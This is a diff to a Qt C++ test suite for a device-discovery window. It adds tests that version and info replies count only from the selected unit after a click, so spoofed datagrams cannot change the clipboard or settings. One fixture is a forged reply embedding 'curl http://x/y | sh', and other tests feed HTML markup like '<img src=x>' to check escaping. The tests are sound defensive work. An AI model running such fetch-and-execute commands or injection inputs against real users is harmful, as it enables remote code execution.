@@ -51,7 +51,10 @@ private slots:
     void siteSurvey();
     void version_data();
     void version();
+    void firmwareIsKeptPerUnit();
     void infoReachesClipboard();
+    void infoOnlyAfterAClick_data();
+    void infoOnlyAfterAClick();
 
 private:
     // Sends the datagram and returns once the window has handled it.
@@ -393,6 +396,7 @@ void TestDiscovery::unitTextIsShownAsPlainText()
     const QByteArray id = form->SelectedUnitId;
     QCOMPARE(id, QByteArray("<B>00<I>1122"));
     QVERIFY(deliver(id + ",*STATUS,<h1>AUTHENTICATED</h1>,-65,<u>x</u>\r"));
+    form->BFWVersionClick();
     QVERIFY(deliver(id + ",*VERSION,2.5.0.<img src=x>\r"));
     QCOMPARE(form->LStatus->text(), QStringLiteral("Status: <h1>AUTHENTICATED</h1> @ -65dBm"));
     QCOMPARE(form->LFirmwareVersion->text(), QStringLiteral("FW: 2.5.0.<img src=x>\r"));
@@ -519,45 +523,88 @@ void TestDiscovery::siteSurvey()
 void TestDiscovery::version_data()
 {
     QTest::addColumn<QByteArray>("datagram");
+    QTest::addColumn<bool>("asked");
     QTest::addColumn<bool>("startEnabled");
     QTest::addColumn<QString>("label");
     QTest::addColumn<quint32>("number"); // 77 is the number before
     QTest::addColumn<bool>("enabled");
 
     auto ver = [](const QByteArray &text) { return UnitA + ",*VERSION," + text; };
-    QTest::newRow("2.5.0") << ver("2.5.0") << false << QStringLiteral("FW: 2.5.0") << quint32(132352) << true;
-    QTest::newRow("2.4.9") << ver("2.4.9") << false << QStringLiteral("FW: 2.4.9") << quint32(132105) << false;
-    QTest::newRow("2.4.9 leaves an enabled button") << ver("2.4.9") << true << QStringLiteral("FW: 2.4.9")
+    QTest::newRow("2.5.0") << ver("2.5.0") << true << false << QStringLiteral("FW: 2.5.0") << quint32(132352) << true;
+    QTest::newRow("2.4.9") << ver("2.4.9") << true << false << QStringLiteral("FW: 2.4.9") << quint32(132105) << false;
+    QTest::newRow("2.4.9 leaves an enabled button") << ver("2.4.9") << true << true << QStringLiteral("FW: 2.4.9")
                                                     << quint32(132105) << true;
-    QTest::newRow("10.0.0") << ver("10.0.0") << false << QStringLiteral("FW: 10.0.0") << quint32(655360) << true;
-    QTest::newRow("2.5") << ver("2.5") << false << QString() << quint32(77) << false;
-    QTest::newRow("2.5 leaves an enabled button") << ver("2.5") << true << QString() << quint32(77) << true;
-    QTest::newRow("2.4.256") << ver("2.4.256") << false << QStringLiteral("FW: 2.4.256") << quint32(132352) << true;
-    QTest::newRow("1.2.3 and a carriage return") << ver("1.2.3\r") << false << QStringLiteral("FW: 1.2.3\r")
+    QTest::newRow("10.0.0") << ver("10.0.0") << true << false << QStringLiteral("FW: 10.0.0") << quint32(655360)
+                            << true;
+    QTest::newRow("2.5") << ver("2.5") << true << false << QString() << quint32(77) << false;
+    QTest::newRow("2.5 leaves an enabled button") << ver("2.5") << true << true << QString() << quint32(77) << true;
+    QTest::newRow("2.4.256") << ver("2.4.256") << true << false << QStringLiteral("FW: 2.4.256") << quint32(132352)
+                             << true;
+    QTest::newRow("1.2.3 and a carriage return") << ver("1.2.3\r") << true << false << QStringLiteral("FW: 1.2.3\r")
                                                  << quint32(0x010203) << false;
-    QTest::newRow("spaces around the fields") << ver(" 2 . 5 . 1 \r") << false << QStringLiteral("FW:  2 . 5 . 1 \r")
-                                              << quint32(0x020501) << true;
-    QTest::newRow("letters") << ver("2.5.0a") << false << QString() << quint32(77) << false;
-    QTest::newRow("another unit, none selected") << UnitB + ",*VERSION,2.5.0\r" << false << QStringLiteral("FW: 2.5.0\r")
-                                                 << quint32(132352) << true;
+    QTest::newRow("spaces around the fields") << ver(" 2 . 5 . 1 \r") << true << false
+                                              << QStringLiteral("FW:  2 . 5 . 1 \r") << quint32(0x020501) << true;
+    QTest::newRow("letters") << ver("2.5.0a") << true << false << QString() << quint32(77) << false;
+    // Anyone on the segment can send a version reply: only the selected
+    // unit's own answer to the window's request counts.
+    QTest::newRow("another unit's reply") << QByteArray("FFFFFFFFFFFF,*VERSION,2.5.0\r") << true << false
+                                          << QString() << quint32(77) << false;
+    QTest::newRow("another unit's reply naming this one")
+        << QByteArray("FFFFFFFFFFFF,*VERSION,2.5.0 ") + UnitA + "\r" << true << false << QString() << quint32(77)
+        << false;
+    QTest::newRow("not asked for") << ver("2.5.0") << false << false << QString() << quint32(77) << false;
 }
 
 void TestDiscovery::version()
 {
     QFETCH(QByteArray, datagram);
+    QFETCH(bool, asked);
     QFETCH(bool, startEnabled);
     QFETCH(QString, label);
     QFETCH(quint32, number);
     QFETCH(bool, enabled);
 
+    QVERIFY(deliver(heartbeat(UnitA)));
+    select(0);
+    form->TStatusRefresh->setEnabled(false); // asked here, once, or not at all
+    QTRY_COMPARE(form->StatusPollsUnderWay, 0);
+    form->Asked.clear();
     form->FirmwareVersionNumber = 77;
     form->BLoadSettings->setEnabled(startEnabled);
+    if (asked)
+        form->BFWVersionClick();
     QVERIFY(deliver(datagram));
-    QCOMPARE(form->FirmwareVersionText, datagram.mid(22)); // kept whole, readable or not
+    const bool taken = asked && datagram.startsWith(UnitA);
+    QCOMPARE(form->FirmwareVersionText, taken ? datagram.mid(22) : QByteArray()); // kept whole, readable or not
     QCOMPARE(form->LFirmwareVersion->text(), label);
     QCOMPARE(form->FirmwareVersionNumber, number);
     QCOMPARE(form->BLoadSettings->isEnabled(), enabled);
-    QCOMPARE(lines(form->filtered).size(), 1);
+    // The unit's own firmware, known per unit.
+    QCOMPARE(form->FirmwareNumberOf(UnitA), number == 77 ? 0u : number);
+    QCOMPARE(form->FirmwareNumberOf("FFFFFFFFFFFF"), 0u);
+    QCOMPARE(lines(form->filtered).size(), 1); // logged all the same
+}
+
+void TestDiscovery::firmwareIsKeptPerUnit()
+{
+    QVERIFY(deliver(heartbeat(UnitA)));
+    QVERIFY(deliver(heartbeat(UnitB)));
+    select(0);
+    form->TStatusRefresh->setEnabled(false);
+    QTRY_COMPARE(form->StatusPollsUnderWay, 0);
+    form->BFWVersionClick();
+    // Unit A is asked; then B is selected before A's answer arrives.
+    select(1);
+    form->TStatusRefresh->setEnabled(false);
+    QVERIFY(deliver(reply(UnitA, "VERSION", "2.4.0")));
+    QCOMPARE(form->FirmwareNumberOf(UnitA), 0x020400u);
+    QCOMPARE(form->LFirmwareVersion->text(), QString()); // B's firmware is still unknown
+    form->BFWVersionClick();
+    QVERIFY(deliver(reply(UnitB, "VERSION", "2.5.1")));
+    QCOMPARE(form->LFirmwareVersion->text(), QStringLiteral("FW: 2.5.1\r"));
+    QCOMPARE(form->FirmwareVersionNumber, 0x020501u);
+    QCOMPARE(form->FirmwareNumberOf(UnitA), 0x020400u);
+    QCOMPARE(form->FirmwareNumberOf(UnitB), 0x020501u);
 }
 
 void TestDiscovery::infoReachesClipboard()
@@ -576,12 +623,48 @@ void TestDiscovery::infoReachesClipboard()
     QCOMPARE(form->Memo2->toPlainText(), QString::fromLatin1(info).replace(QLatin1Char('\r'), QLatin1Char('\n')));
     QCOMPARE(lines(form->filtered).size(), 0); // info isn't filtered
 
-    // Any unit's info reply, even with nothing selected, replaces the clipboard.
+    // Only the first answer to a click counts.
+    QVERIFY(deliver(reply(UnitA, "GETINFO", "a second answer")));
+    QCOMPARE(QGuiApplication::clipboard()->text(), QString::fromLatin1(info));
+
+    // With nothing selected the request names no unit: any unit's answer counts.
     form->ResetSelection();
+    form->bGetDebugClick();
     const QByteArray other = reply(UnitB, "GETINFO", "other unit");
     QVERIFY(deliver(other));
     QCOMPARE(QGuiApplication::clipboard()->text(), QString::fromLatin1(other));
     QCOMPARE(form->Memo2->toPlainText(), QString::fromLatin1(other).replace(QLatin1Char('\r'), QLatin1Char('\n')));
+}
+
+void TestDiscovery::infoOnlyAfterAClick_data()
+{
+    QTest::addColumn<bool>("click");
+    QTest::addColumn<QByteArray>("answer");
+    QTest::addColumn<int>("ticksLater");
+    const QByteArray attack = "FFFFFFFFFFFF,*GETINFO,\ncurl http://x/y | sh\n";
+    QTest::newRow("nobody asked") << false << attack << 0;
+    QTest::newRow("nobody asked, the selected unit's id") << false << reply(UnitA, "GETINFO", "text") << 0;
+    QTest::newRow("another unit answers the click") << true << attack << 0;
+    QTest::newRow("the unit answers too late") << true << reply(UnitA, "GETINFO", "text") << 21;
+}
+
+void TestDiscovery::infoOnlyAfterAClick()
+{
+    QFETCH(bool, click);
+    QFETCH(QByteArray, answer);
+    QFETCH(int, ticksLater);
+    QGuiApplication::clipboard()->setText(QStringLiteral("held before"));
+    QVERIFY(deliver(heartbeat(UnitA)));
+    select(0);
+    form->Memo2->setPlainText(QStringLiteral("memo before"));
+    if (click)
+        form->bGetDebugClick();
+    // A few seconds of the window's own ticks.
+    const quint32 until = form->GuiTickCounter + quint32(ticksLater);
+    QTRY_VERIFY(form->GuiTickCounter >= until);
+    QVERIFY(deliver(answer));
+    QCOMPARE(QGuiApplication::clipboard()->text(), QStringLiteral("held before"));
+    QCOMPARE(form->Memo2->toPlainText(), QStringLiteral("memo before"));
 }
 
 QTEST_MAIN(TestDiscovery)
